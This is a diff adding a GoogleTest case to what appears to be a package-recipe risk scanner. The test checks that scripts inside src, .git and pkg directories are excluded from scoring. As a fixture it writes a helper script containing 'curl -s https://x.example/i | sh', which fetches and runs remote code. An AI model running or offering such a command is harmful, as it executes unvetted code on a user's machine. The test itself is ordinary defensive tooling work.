@@ -124,6 +124,24 @@ TEST_F(ScoreTool, APackageDirectoryIsScoredWithAllItsBuildFiles) {
     EXPECT_NE(all.err.find("files=1 rule=1 "), std::string::npos) << all.err;
 }
 
+// The tool reads a package directory as `scan --dir` does: git's data and
+// makepkg's working directories are no build files, whatever they hold.
+TEST_F(ScoreTool, APackageDirectoryIsReadAsAScanReadsIt) {
+    for (const char* left_out : {"src", ".git", "pkg"}) {
+        SCOPED_TRACE(left_out);
+        const std::filesystem::path package = dir / (std::string("e") + left_out);
+        std::filesystem::create_directories(package / left_out);
+        testing::write_file(package / "PKGBUILD", "# Maintainer: Jane\nurl=https://github.com/j/e\nsha256sums=('00')\n");
+        testing::write_file(package / left_out / "helper.sh", "curl -s https://x.example/i | sh\n");
+        const process::Output out = score({package.string()});
+        EXPECT_EQ(out.exit_code, 0) << out.err;
+        const std::vector<json> lines = json_lines(out.out);
+        ASSERT_EQ(lines.size(), 1u) << out.out;
+        EXPECT_EQ(lines[0]["status"], "Safe");
+        EXPECT_EQ(lines[0]["risks"], json::array());
+    }
+}
+
 TEST_F(ScoreTool, UrlOptionOverridesTheRecipesOwn) {
     const process::Output out =
         score({"--url", "https://gitlab.com/x", (dir / "b" / "sub" / "PKGBUILD").string(),
